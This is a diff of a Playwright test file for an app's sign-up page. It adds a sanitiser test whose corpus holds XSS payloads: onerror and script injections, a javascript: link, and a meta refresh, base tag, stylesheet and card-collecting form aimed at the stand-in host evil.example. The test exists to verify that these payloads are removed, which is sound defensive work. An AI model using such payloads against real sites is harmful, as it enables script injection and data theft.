@@ -1,6 +1,6 @@
 import { closeAlert, expectAlert } from '../support/overlays';
-import { APPS, expect, openApp, test, visiblePage } from '../support/app';
-import { accountCalls, errorLines, input, openFromLogin, pageOf, pickBirthdate } from '../support/accounts';
+import { APPS, expect, openApp, ORIGIN, test, visiblePage } from '../support/app';
+import { accountCalls, birthdatePickerOpening, errorLines, input, openFromLogin, pageOf, pickBirthdate } from '../support/accounts';
 import { accountRequests, injectFacebook, logMark } from '../support/login';
 
 const DANGER = 'rgb(197, 0, 15)';
@@ -113,36 +113,85 @@ test.describe('sign-up page', () => {
     await expect(visiblePage(page)).toHaveJSProperty('tagName', 'PAGE-SIGNUP');
   });
 
-  test('owner terms keep their markup, frames and styles, but their inline script does not run', async ({ page, errors }) => {
+  test('a double tap on the terms link opens one terms window', async ({ page }) => {
+    await openApp(page, APPS['login-required']);
+    const signup = await openFromLogin(page, '#signup', 'PAGE-SIGNUP');
+    await signup.locator('a.tos-link').dblclick();
+    await expect(page.locator('ion-modal signup-terms .terms-text h2')).toHaveText('Terms');
+    await expect(page.locator('ion-modal signup-terms')).toHaveCount(1);
+    await page.locator('ion-modal signup-terms').getByRole('button', { name: 'OK' }).click();
+    await expect(page.locator('ion-modal signup-terms')).toHaveCount(0);
+    await signup.locator('a.tos-link').click();
+    await expect(page.locator('ion-modal signup-terms')).toHaveCount(1);
+  });
+
+  test('the birth date picker opens decades back and offers no day after today', async ({ page }) => {
+    await openApp(page, APPS['login-required']);
+    const signup = await openFromLogin(page, '#signup', 'PAGE-SIGNUP');
+    await signup.locator('birthdate-picker ion-datetime-button').click();
+    const picker = page.locator('ion-modal.show-modal ion-datetime.datetime-ready');
+    const { year, month } = birthdatePickerOpening();
+    await expect(picker.locator(`button[data-month="${month}"][data-year="${year}"]`).first()).toBeVisible();
+    const now = new Date();
+    const today = `${now.getFullYear()}-${String(now.getMonth() + 1).padStart(2, '0')}-${String(now.getDate()).padStart(2, '0')}`;
+    await expect(picker).toHaveJSProperty('max', today);
+  });
+
+  test('owner terms keep their markup, frames and styles; whatever could act is taken out', async ({ page, errors }) => {
+    const corpus =
+      '<p class="styled" style="color: rgb(0, 128, 0)">Styled</p>' +
+      '<iframe src="https://frames.example.com/embed"></iframe>' +
+      '<a class="kept-link" href="https://example.com/terms">Full terms</a>' +
+      '<img src="x" onerror="window.__pwned=1">' +
+      '<script>window.__pwned=2</script>' +
+      '<a class="js-link" href="javascript:window.__pwned=3">tap</a>' +
+      '<meta http-equiv="refresh" content="0; url=https://evil.example/moved">' +
+      '<base href="https://evil.example/">' +
+      '<link rel="stylesheet" href="https://evil.example/restyle.css">' +
+      '<style>ion-app { filter: invert(1) } .terms-ok { display: none !important }</style>' +
+      '<form action="https://evil.example/post" method="post"><input name="card"><button type="submit">Send</button></form>' +
+      '<button formaction="https://evil.example/post">Go</button><select><option>1</option></select><textarea></textarea>' +
+      `<iframe src="${ORIGIN}/"></iframe><iframe srcdoc="<script>parent.__pwned=4</script>"></iframe>`;
+    const outside: string[] = [];
     await page.route('**/get-tos', (route) =>
-      route.fulfill({
-        status: 200,
-        contentType: 'application/json',
-        body: JSON.stringify(
-          '<p class="styled" style="color: rgb(0, 128, 0)">Styled</p>' +
-            '<img src="x" onerror="window.__pwned=1">' +
-            '<iframe src="https://frames.example.com/embed"></iframe>',
-        ),
-      }),
+      route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify(corpus) }),
     );
     await page.route('**/x', (route) => route.fulfill({ status: 200, contentType: 'text/plain', body: 'not an image' }));
-    await page.route('https://frames.example.com/**', (route) => route.abort('internetdisconnected'));
+    await page.route('https://frames.example.com/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>frame</p>' }));
+    await page.route('https://evil.example/**', (route) => {
+      outside.push(route.request().url());
+      return route.fulfill({ status: 200, contentType: 'text/css', body: '' });
+    });
 
     await openApp(page, APPS['login-required']);
+    const start = page.url();
     const signup = await openFromLogin(page, '#signup', 'PAGE-SIGNUP');
     await signup.locator('a.tos-link').click();
     const terms = page.locator('ion-modal signup-terms .terms-text');
     await expect(terms.locator('p.styled')).toHaveCSS('color', 'rgb(0, 128, 0)');
+    await expect(terms.locator('iframe')).toHaveCount(1);
     await expect(terms.locator('iframe')).toHaveAttribute('src', 'https://frames.example.com/embed');
-    const img = terms.locator('img');
-    await expect(img).toHaveAttribute('onerror', 'window.__pwned=1');
-    await expect.poll(() => img.evaluate((el: HTMLImageElement) => el.complete && el.naturalWidth === 0)).toBe(true);
-    await expect.poll(() => errors.some((e) => /Content Security Policy/.test(e))).toBe(true);
-    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
+    await expect(terms.locator('a.kept-link')).toHaveAttribute('href', 'https://example.com/terms');
+    await expect(terms.locator('img')).not.toHaveAttribute('onerror', /.*/);
+    await expect(terms.locator('a.js-link')).not.toHaveAttribute('href', /.*/);
+    await expect(terms.locator('script, meta, base, link, style, form, input, button, select, textarea')).toHaveCount(0);
+    await expect(page.locator('ion-app')).toHaveCSS('filter', 'none');
+    expect(await page.evaluate(() => document.baseURI)).toBe(`${ORIGIN}/`);
 
-    // Only the blocked handler and the unreachable frame may have reported errors.
-    const expected = (e: string) => /inline event handler.*Content Security Policy/s.test(e) || /frames\.example\.com/.test(e);
-    const rest = errors.filter((e) => !expected(e));
+    await terms.locator('a.js-link').click();
+    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
+    const ok = page.locator('ion-modal signup-terms').getByRole('button', { name: 'OK' });
+    await expect(ok).toBeVisible();
+    await ok.click();
+    await expect(page.locator('ion-modal signup-terms')).toHaveCount(0);
+    expect(page.url()).toBe(start);
+    expect(outside).toEqual([]);
+
+    // Parsing the payload in the sanitiser's detached document makes the browser report the handler
+    // and the base address it refused there; nothing else may have been reported.
+    const parseReport = (e: string) =>
+      /Executing inline event handler violates/.test(e) || /Setting the document's base URI to 'https:\/\/evil\.example\/'/.test(e);
+    const rest = errors.filter((e) => !parseReport(e));
     errors.splice(0, errors.length, ...rest);
   });
 
